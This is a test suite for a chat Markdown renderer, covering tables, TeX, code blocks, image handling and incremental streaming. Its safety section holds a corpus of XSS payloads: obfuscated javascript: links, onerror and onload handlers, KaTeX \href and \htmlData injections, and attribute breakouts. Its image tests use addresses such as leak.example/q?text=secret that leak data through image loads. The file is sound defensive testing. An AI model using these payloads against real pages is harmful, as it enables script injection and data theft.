import { beforeAll, describe, expect, it, vi } from 'vitest'
import DOMPurify from 'dompurify'
import { codeTextWithoutNumbers, splitHighlighted } from './codeLines'
import { serverOrigin } from '@/config'
import { createIncrementalRenderer, prepareMarkdown, renderKept, renderMarkdown, renderMarkdownEach, splitStableBlocks } from './index'
import { partsOf } from './incremental'

// TeX and the code languages load on demand; these cases draw with them in.
beforeAll(() => prepareMarkdown('$x$ ```python ```js ```'))

/**
 * The element stays detached from the document; parsing is what tells a real tag from escaped text
 * that merely looks like one.
 */
function dom(html: string): HTMLElement {
  const d = document.createElement('div')
  d.innerHTML = html
  return d
}

describe('chat Markdown', () => {
  it('renders tables, strikethrough, breaks, links in a new window, and shows HTML as text', () => {
    const d = dom(renderMarkdown('| a | b |\n| - | - |\n| 1 | 2 |\n\n~~x~~ one\ntwo <b>bold</b> https://example.com'))
    expect(d.querySelector('table td')?.textContent).toBe('1')
    expect(d.querySelector('s')?.textContent).toBe('x')
    expect(d.querySelector('br')).not.toBeNull()
    expect(d.querySelector('b')).toBeNull()
    expect(d.textContent).toContain('<b>bold</b>')
    const a = d.querySelector('a')!
    // The link rule sets `target` and `rel`, and the sanitiser must let both through: `target`
    // survives because it is added to the allowed attributes.
    expect([a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]).toEqual(['https://example.com', '_blank', 'noopener'])
  })

  it('typesets $, $$, \\( and \\[ formulas, shows errors in red, and renders indented text as Markdown', () => {
    // Four formulas are valid, one per delimiter; `\frac{` without its end must give a red error
    // instead of throwing. The last line is indented by four spaces, which parses as a code block
    // that the chat mode feeds back into the renderer one level deeper.
    const d = dom(renderMarkdown('a $x^2$ b \\(y\\)\n\n$$\n\\frac{1}{2}\n$$\n\n\\[z\\]\n\n$\\frac{$\n\n    **not code**'))
    expect(d.querySelectorAll('.katex').length).toBeGreaterThanOrEqual(4)
    expect(d.querySelector('.katex-display')).not.toBeNull()
    expect(d.innerHTML).toMatch(/#cc0000/)
    expect(d.querySelector('pre')).toBeNull()
    expect(d.querySelector('strong')?.textContent).toBe('not code')
  })

  it('typesets a formula again, as the text asks, once a definition it uses has been made', () => {
    const uses = 'a $\\tvnine$'
    const before = renderMarkdown(uses)
    expect(before).toMatch(/#cc0000/)
    expect(renderMarkdown(uses)).toBe(before)
    renderMarkdown('$\\gdef\\tvnine{q}$')
    const after = dom(renderMarkdown(uses))
    expect(after.innerHTML).not.toMatch(/#cc0000/)
    expect(after.querySelector('.katex-html')?.textContent).toBe('q')
  })

  it('keeps a whole text rendered while other formulas are typeset, and renders it again once a definition changes', () => {
    const text = 'kept $\\tvten + 1$'
    const first = renderKept(text)
    const sanitize = vi.spyOn(DOMPurify, 'sanitize')
    try {
      // Typesetting clears the typesetter's own scratch names after every formula: that changes no definition.
      renderMarkdown('other $y^2$\n\n$$\n\\frac{1}{2}\n$$')
      expect(renderKept(text)).toBe(first)
      expect(sanitize).toHaveBeenCalledTimes(1)
      renderMarkdown('$\\gdef\\tvten{w}$')
      const again = renderKept(text)
      expect(sanitize).toHaveBeenCalledTimes(3)
      expect(dom(again).querySelector('.katex-html')?.textContent).toContain('w')
    } finally {
      sanitize.mockRestore()
    }
  })

  it('numbers fenced lines, labels them, and has a copy control only with a label', () => {
    const d = dom(renderMarkdown('```python\n/* a\nb */\nx = 1\n```\n\n```\nplain\n```'))
    const [withLabel, without] = [...d.querySelectorAll('.code-block-wrapper')]
    expect(withLabel!.querySelector('.code-block-header')?.textContent).toBe('python')
    expect(withLabel!.querySelector('.copy-code')).not.toBeNull()
    const body = withLabel!.querySelector('pre.code-block-body')!
    expect(body.classList.contains('language-python')).toBe(true)
    expect(body.classList.contains('hljs')).toBe(true)
    expect([...body.querySelectorAll('.code-line-number')].map((n) => n.textContent)).toEqual(['1', '2', '3'])
    // The copy control lives in the header, and a fence without a label gets no header at all.
    expect(without!.querySelector('.copy-code')).toBeNull()
    expect(without!.querySelector('.code-line')?.textContent).toBe('plain')
  })

  // 12 lines reach two-digit numbers and 120 reach three, so the width to strip changes within one
  // block.
  it.each([12, 120])('copies a %i-line block without its numbers', (n) => {
    const code = Array.from({ length: n }, (_, i) => `${i % 10}${i} = ${i}`).join('\n')
    const d = dom(renderMarkdown('```js\n' + code + '\n```'))
    expect(codeTextWithoutNumbers(d.querySelector('.code-block-body')!.textContent!)).toBe(code)
  })

  it('keeps highlighter spans balanced across line breaks', () => {
    // At the first break one span is open: it is closed on line one and its opening tag, class
    // included, starts line two. At the second break none is open, so nothing is added.
    expect(splitHighlighted('<span class="c">a\nb</span>c\n<span class="k">d</span>')).toEqual(['<span class="c">a</span>', '<span class="c">b</span>c', '<span class="k">d</span>'])
  })
})

describe('pictures', () => {
  // Columns: case name, Markdown, expected link address, expected link text. Without alt text the
  // address itself becomes the text.
  const outside = [
    ['an outside host', '![x](http://leak.example/q?text=secret)', 'http://leak.example/q?text=secret', 'x'],
    ['an outside host without alt text', '![](https://cdn.example/a.png)', 'https://cdn.example/a.png', 'https://cdn.example/a.png'],
    ['a reference', '![y][r]\n\n[r]: https://leak.example/p.png', 'https://leak.example/p.png', 'y'],
  ]
  it.each(outside)('from %s are links, not requests', (_what, src, href, label) => {
    const d = dom(renderMarkdown(src))
    expect(d.querySelector('img')).toBeNull()
    const a = d.querySelector('a')!
    expect([a.getAttribute('href'), a.textContent, a.getAttribute('rel')]).toEqual([href, label, 'noopener'])
  })

  // Origins are compared, so path and query do not matter. The address is checked twice, by the
  // image rule and again by the sanitiser's hook, and must pass both.
  it('from the server’s own origin load', () => {
    const own = `${serverOrigin()}/api/file/download?id=1`
    const img = dom(renderMarkdown(`![图](${own})`)).querySelector('img')!
    expect([img.getAttribute('src'), img.getAttribute('alt')]).toEqual([own, '图'])
  })
})

describe('Markdown safety', () => {
  // The entries reach the output by different routes: link and picture addresses, raw HTML, TeX
  // commands, a fence label that ends up in a class attribute, and a reference definition. The
  // last one is a macro that calls itself, where drawing must also come to an end.
  const corpus = [
    '[a](javascript:alert(1))',
    '[a](JaVaScRiPt:alert(1))',
    '[a](java\tscript:alert(1))',
    '[a](&#106;avascript:alert(1))',
    '[a](%6Aavascript:alert(1))',
    '[a]( javascript:alert(1))',
    '<javascript:alert(1)>',
    '[a](vbscript:x) [b](data:text/html,<script>alert(1)</script>) [c](file:///etc/passwd)',
    '![x](javascript:alert(1)) ![y](data:image/svg+xml,<svg onload=alert(1)>)',
    '<img src=x onerror=alert(1)>',
    '<script>alert(1)</script>',
    '<svg><script>alert(1)</script></svg>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '$\\href{javascript:alert(1)}{x}$',
    '$\\url{javascript:alert(1)}$',
    '$\\htmlData{onclick=alert(1)}{x}$ $\\htmlId{x}{y}$ $\\htmlClass{x}{y}$ $\\htmlStyle{color:red}{y}$',
    '```"><img src=x onerror=alert(1)>\ncode\n```',
    '[ref]\n\n[ref]: javascript:alert(1)',
    '$$\\def\\a{\\a\\a}\\a$$',
  ]
  it.each(corpus)('%s', (src) => {
    const d = dom(renderMarkdown(src))
    expect(d.querySelector('script, iframe, object, embed, style')).toBeNull()
    for (const el of d.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        expect(attr.name.startsWith('on'), `${el.tagName} ${attr.name}`).toBe(false)
        // A link or picture that lost its address passes, since only attributes still present are
        // looked at; an empty value would fail.
        if (['href', 'src', 'xlink:href', 'action', 'formaction'].includes(attr.name)) expect(attr.value).toMatch(/^(https?:|mailto:)/i)
      }
    }
  })

  it('cleans several texts in one pass, each exactly as alone', async () => {
    await prepareMarkdown(corpus.join('\n') + '\n```js\nx\n```\n$x$')
    const texts = [...corpus, '# 标题', '| a | b |\n| - | - |\n| 1 | 2 |', '```js\nconst a = 1\n```', '公式 $a^2$ 与 https://example.com']
    expect(renderMarkdownEach(texts)).toEqual(texts.map((t) => renderMarkdown(t)))
    expect(renderMarkdownEach(texts, 'plain')).toEqual(texts.map((t) => renderMarkdown(t, 'plain')))
  })
})

describe('incremental rendering', () => {
  // Chosen for places where a blank line does not end a block: inside a fence or display formula,
  // between list items, and before indented text. A cut there would change the HTML.
  const texts = [
    '# Title\n\nPara one\nline two\n\n- a\n- b\n\n- loose\n\n1. x\n2. y\n\n```js\nconst a = 1\n\nconst b = 2\n```\n\n$$\nx\n\ny\n$$\n\n| a | b |\n| - | - |\n| 1 | 2 |\n\nEnd https://example.com',
    '> quote\n\n> second\n\n    indented\n\ntext\n\n---\n\n***\n\n\\[\na\n\\]\n\nlast',
  ]
  it.each(texts)('gives the one-shot HTML at every growth step', (text) => {
    const r = createIncrementalRenderer((s) => renderMarkdown(s))
    // Steps of seven characters stop in the middle of lines, fences and formulas. These calls fill
    // the cache and the groups that the final call then has to build on.
    for (let i = 1; i <= text.length; i += 7) r.render(text.slice(0, i))
    expect(r.render(text).map((c) => c.html).join('')).toBe(renderMarkdown(text))
  })

  it('renders finished blocks once while the text grows', () => {
    let calls = 0
    // Returns its source unchanged and counts the calls. Such output does not start with `<p>`, so
    // no groups form here.
    const r = createIncrementalRenderer((s) => (calls++, s))
    const text = Array.from({ length: 50 }, (_, i) => `paragraph ${i}`).join('\n\n')
    for (let i = 1; i <= text.length; i++) r.render(text.slice(0, i))
    // one render of the tail per step, plus one per finished block
    expect(calls).toBeLessThanOrEqual(text.length + 50)
    // A cut is made once the line after the blank is itself complete: `b` starts at offset 3 and
    // cuts there, while `b` stays in the tail because no later block has begun.
    expect(splitStableBlocks('a\n\nb\n\n').blocks).toEqual(['a\n\n'])
  })

  describe('with a time budget', () => {
    it('a burst of blocks is drawn over several calls, each a prefix ending at a block, and ends on the one-shot render', () => {
      const text = Array.from({ length: 12 }, (_, i) => `段落 ${i}，公式 $x_${i}$`).join('\n\n') + '\n\n正在写'
      let clock = 0
      // Each block takes 3 ms to render; a call may start new blocks for 8 ms.
      const r = createIncrementalRenderer((s) => ((clock += 3), renderMarkdown(s)))
      // Made anew for each call, as the limit counts from the current clock. From 0 the limit is
      // 8: blocks end at 3, 6 and 9, and the fourth is put off because 9 is past 8.
      const budget = () => ({ until: clock + 8, now: () => clock })
      const shown: string[] = []
      let calls = 0
      do {
        shown.push(r.render(text, budget()).map((c) => c.html).join(''))
        // The cap of 20 ends the loop if a call were to make no progress.
        calls++
      } while (r.behind && calls < 20)
      expect(calls).toBeGreaterThan(2)
      expect(r.behind).toBe(false)
      const blocks = text.split('\n\n')
      for (const html of shown.slice(0, -1)) {
        // What a call shows is the text up to one of its blocks, drawn as that shorter text would be.
        const n = blocks.findIndex((_, i) => renderMarkdown(blocks.slice(0, i + 1).join('\n\n') + '\n\n') === html)
        // -1 means that no run of whole blocks draws to this HTML; the message then shows the end
        // of what was drawn.
        expect(n, html.slice(-40)).toBeGreaterThanOrEqual(0)
      }
      expect(shown.at(-1)).toBe(renderMarkdown(text))
      // Without a budget, the same burst is drawn at once.
      const once = createIncrementalRenderer((s) => renderMarkdown(s))
      expect(once.render(text).map((c) => c.html).join('')).toBe(renderMarkdown(text))
      expect(once.behind).toBe(false)
    })
  })

  describe('rendering ahead', () => {
    it('renders the finished blocks ahead within its budget, so that drawing renders only the growing end', () => {
      const text = Array.from({ length: 10 }, (_, i) => `段落 ${i}，**加粗** $x_${i}$`).join('\n\n') + '\n\n正在'
      let clock = 0
      const rendered: string[] = []
      const r = createIncrementalRenderer((s) => (rendered.push(s), (clock += 3), renderMarkdown(s)))
      const budget = () => ({ until: clock + 8, now: () => clock })
      let tasks = 1
      while (r.prepare(text, budget())) tasks++
      // A few blocks together a task, none started once its time is up; the growing end (the last two lines) never.
      expect(tasks).toBe(2)
      expect(rendered).toHaveLength(9)
      expect(rendered.some((s) => s.includes('正在'))).toBe(false)
      rendered.length = 0
      expect(r.render(text).map((c) => c.html).join('')).toBe(renderMarkdown(text))
      expect(rendered).toEqual([text.slice(text.indexOf('段落 9'))])
    })

    it('renders the new blocks that follow one another together, also when drawing', () => {
      const batches: number[] = []
      const r = createIncrementalRenderer(
        (s) => renderMarkdown(s),
        undefined,
        (srcs) => (batches.push(srcs.length), srcs.map((s) => renderMarkdown(s))),
      )
      const text = Array.from({ length: 8 }, (_, i) => `第 ${i} 段`).join('\n\n') + '\n\n正在'
      expect(r.render(text).map((c) => c.html).join('')).toBe(renderMarkdown(text))
      expect(batches).toEqual([7])
    })

    it('keeps to its budget with a clock that counts whole milliseconds: each batch at most twice the one before', () => {
      const text = Array.from({ length: 300 }, (_, i) => `第 ${i} 段`).join('\n\n') + '\n\n正在'
      let rendered = 0
      const batches: number[] = []
      // Each block takes 0.3 ms; the clock shows whole milliseconds only, so the first block takes "no time".
      const now = () => Math.floor(rendered * 0.3)
      const r = createIncrementalRenderer(
        (s) => renderMarkdown(s),
        undefined,
        (srcs) => (batches.push(srcs.length), (rendered += srcs.length), srcs.map((x) => renderMarkdown(x))),
      )
      const start = now()
      expect(r.prepare(text, { until: start + 12, now }, 1)).toBe(true)
      expect(batches[0]).toBe(1)
      batches.forEach((n, i) => i && expect(n).toBeLessThanOrEqual(2 * batches[i - 1]!))
      // 12 ms of blocks at 0.3 ms each, the last batch begun in time at most doubling it.
      expect(rendered).toBeLessThanOrEqual(2 * (12 / 0.3) + 1)
    })

    it('leaves a kept block that changed to the draw, which renders it anew', () => {
      const r = createIncrementalRenderer((s) => renderMarkdown(s))
      const budget = { until: Infinity, now: () => 0 }
      r.render('甲\n\n乙\n\n丙')
      const edited = '甲\n\n乙改\n\n丙\n\n丁\n\n戊'
      expect(r.prepare(edited, budget)).toBe(false)
      expect(r.render(edited).map((c) => c.html).join('')).toBe(renderMarkdown(edited))
    })
  })

  describe('groups', () => {
    // Mixes block kinds so that groups cannot simply start at every fourth block. Items 1 to 3 are
    // a heading, a list and a display formula, so item 4 is the first paragraph that may open a
    // group.
    const blocks = (n: number) =>
      Array.from({ length: n }, (_, i) => (i % 4 === 1 ? `### 节 ${i}` : i % 4 === 2 ? `- a ${i}\n- b` : i % 7 === 3 ? `$$\nx_${i}\n$$` : `段落 ${i}`))
    const plainParagraph = /^<p>(?!<span class="katex-display)/

    it('leave the first block out, each start with a plain paragraph, the last holding the growing end, and keep the one-shot HTML', () => {
      const text = blocks(40).join('\n\n')
      // A group size of 4 instead of 16 lets a text of 40 items fill several groups.
      const r = createIncrementalRenderer((s) => renderMarkdown(s), 4)
      for (let i = 1; i <= text.length; i += 23) r.render(text.slice(0, i))
      const last = r.render(text)
      expect(last.map((c) => c.html).join('')).toBe(renderMarkdown(text))
      const parts = partsOf(last)
      const groups = parts.filter((p) => p.group)
      expect(groups.length).toBeGreaterThan(3)
      expect(parts[0]!.group).toBe(false)
      // Single chunks before the first group only; the groups side by side to the end.
      const first = parts.findIndex((p) => p.group)
      expect(parts.slice(first).every((p) => p.group)).toBe(true)
      for (const g of groups) expect(g.chunks[0]!.html).toMatch(plainParagraph)
      // Four is a minimum: when the block after the fourth is a heading, the group goes on to the
      // next plain paragraph. The last group is still open and may hold fewer.
      for (const g of groups.slice(0, -1)) expect(g.chunks.length).toBeGreaterThanOrEqual(4)
      // `lazy` needs an earlier call that drew the group sealed, which the growth loop above
      // provides.
      expect(groups.map((g) => g.lazy)).toEqual([...groups.slice(0, -1).map(() => true), false])
      expect(groups[groups.length - 1]!.chunks.at(-1)).toBe(last.at(-1))
    })

    it('keep the chunks they were drawn with once sealed, and may go undrawn only after being drawn sealed', () => {
      const text = blocks(40).join('\n\n')
      const r = createIncrementalRenderer((s) => renderMarkdown(s), 4)
      const sealedWith = new Map<string, string>()
      const drawnSealed = new Set<string>()
      for (let i = 1; i <= text.length; i += 11) {
        const parts = partsOf(r.render(text.slice(0, i))).filter((p) => p.group)
        parts.forEach((g, n) => {
          // Sealing a group opens the next one in the same step, so any group with another after
          // it is sealed.
          const sealed = n < parts.length - 1
          const shape = g.chunks.map((c) => `${c.key}:${c.html}`).join('|')
          if (sealedWith.has(g.key)) expect(shape, g.key).toBe(sealedWith.get(g.key))
          // On its first sealed drawing a group is still not lazy; the set is filled after this
          // check, so the flag is expected from the following call on.
          expect(g.lazy, g.key).toBe(sealed && drawnSealed.has(g.key))
          if (sealed) {
            sealedWith.set(g.key, shape)
            drawnSealed.add(g.key)
          }
        })
      }
      // Without this, the loop could pass with no group ever sealed.
      expect(sealedWith.size).toBeGreaterThan(3)
    })

    it('stay the very same objects while nothing in them changes, so a view can skip them', () => {
      const text = blocks(40).join('\n\n')
      const r = createIncrementalRenderer((s) => renderMarkdown(s), 4)
      let prev = partsOf(r.render(text.slice(0, 200)))
      let kept = 0
      for (let i = 201; i <= text.length; i += 13) {
        const next = partsOf(r.render(text.slice(0, i)), prev)
        for (const p of next) {
          const old = prev.find((o) => o.key === p.key)
          const same = !!old && old.lazy === p.lazy && old.chunks.map((c) => c.html).join('|') === p.chunks.map((c) => c.html).join('|')
          // Holds both ways: an unchanged part must be the old object, and a changed one must be a
          // new object, or a view comparing by identity would miss the change.
          expect(p === old, p.key).toBe(same)
          if (same && p.group) kept++
        }
        prev = next
      }
      expect(kept).toBeGreaterThan(20)
    })

    it('are dropped with the blocks they hold when the text is replaced', () => {
      const r = createIncrementalRenderer((s) => renderMarkdown(s), 4)
      const text = blocks(30).join('\n\n')
      for (let i = 1; i <= text.length; i += 17) r.render(text.slice(0, i))
      // Makes sure there are groups to lose before the text is replaced.
      expect(r.render(text).some((c) => c.group)).toBe(true)
      // Shares no beginning with the old text, so the scanner starts over. Its second paragraph
      // has no line break yet, so nothing is cut: the block list is empty, which drops every
      // group, and the whole text is drawn as the tail.
      const other = '另一个回答\n\n第二段'
      const after = r.render(other)
      expect(after.some((c) => c.group)).toBe(false)
      expect(after.map((c) => c.html).join('')).toBe(renderMarkdown(other))
    })
  })
})
